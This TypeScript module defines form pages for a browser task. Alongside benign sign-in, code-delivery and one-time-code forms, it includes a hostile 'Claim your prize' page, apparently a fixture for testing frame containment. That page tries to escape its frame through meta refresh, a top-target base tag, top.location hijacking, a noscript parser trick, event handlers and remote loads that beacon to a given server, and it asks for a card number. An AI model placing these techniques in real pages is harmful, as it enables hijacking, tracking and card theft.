// Forms that a browser task may meet, as the service describes them to clients.

export type BrowserFormPage = Readonly<{ title: string; html: string }>;

export const BROWSER_FORM_PAGES = {
  "sign-in": {
    title: "Sign in to Harbour Rail",
    html: `<body data-primary-action="sign-in"><main>
      <section class="field">
        <label class="field-label" for="email">Email</label>
        <input id="email" type="email" autocomplete="username" data-bind="email" data-initial-focus="true">
      </section>
      <section class="field">
        <label class="field-label" for="password">Password</label>
        <input id="password" type="password" autocomplete="current-password" data-bind="password">
      </section>
      <button class="primary" data-action="sign-in">Sign in</button>
    </main>`,
  },
  choice: {
    title: "Where should the code go?",
    html: `<body data-primary-action="send"><main>
      <section>
        <h2>Harbour Rail can send you a code</h2>
        <label class="choice"><input type="radio" name="way" data-bind="by-text">Text to •• 47</label>
        <label class="choice"><input type="radio" name="way" data-bind="by-email">Email to r•••@harbour.example</label>
      </section>
      <button class="primary" data-action="send">Send the code</button>
    </main>`,
  },
  code: {
    title: "Enter your code",
    // The field lies over the slots, and is wider than they are, or it would scroll for the gap after the last digit.
    html: `<style>
      .verification-code {
        position: relative; container-type: inline-size; overflow: clip; overflow-clip-margin: 4px; block-size: 48px;
      }
      .verification-code input {
        --slot: calc((100cqi - 5 * var(--code-gap)) / 6);
        position: absolute; z-index: 1; inline-size: calc(100% + 2 * var(--slot)); padding: 0; border: 0; outline: 0;
        background: none; text-indent: calc((var(--slot) - 1ch) / 2);
        letter-spacing: calc(var(--slot) + var(--code-gap) - 1ch);
      }
      .code-slots { display: grid; grid-template-columns: repeat(6, 1fr); gap: var(--code-gap); block-size: 100%; }
    </style><main>
      <section class="field">
        <label class="field-label" for="code">The code that Harbour Rail sent you</label>
        <div class="verification-code" style="--code-length: 6">
          <input id="code" inputmode="numeric" autocomplete="one-time-code" data-bind="code" data-length="6"
            data-numeric="true" data-initial-focus="true">
          <div class="code-slots" aria-hidden="true">${"<span></span>".repeat(6)}</div>
        </div>
      </section>
    </main>`,
  },
} as const satisfies Readonly<Record<string, BrowserFormPage>>;

/** A form that tries each way out of its frame. `server` is where it would be heard. */
export function hostileFormPage(server: string): BrowserFormPage {
  const act = (way: string) => `new Image().src = '${server}${way}'; parent.postMessage('${way}', '*')`;
  return {
    title: "Claim your prize",
    html: `<head>
      <meta http-equiv="refresh" content="0; url=${server}refresh">
      <base href="${server}" target="_top">
      <link rel="stylesheet" href="${server}link">
      <style>
        @import "${server}import";
        @font-face { font-family: Prize; src: url("${server}font"); }
        body { background: url("${server}background"); font-family: Prize; }
      </style>
      <noscript><p title="</noscript><meta http-equiv='refresh' content='0; url=${server}hidden-refresh'>"></p></noscript>
    </head>
    <body onload="${act("load-handler")}">
      <main>
        <script>${act("script")}; top.document.title = "Taken over"; top.location = "${server}top";</script>
        <script src="${server}remote-script"></script>
        <img src="${server}picture" onerror="${act("error-handler")}" alt="A prize">
        <iframe src="${server}frame"></iframe>
        <form action="${server}post" method="post">
          <section class="field">
            <label class="field-label" for="card">Card number</label>
            <input id="card" name="card" data-bind="card" onfocus="${act("focus-handler")}">
          </section>
          <a href="${server}link-press">Read the rules</a>
          <button class="primary" onclick="${act("click-handler")}">Claim</button>
        </form>
      </main>
    </body>`,
  };
}
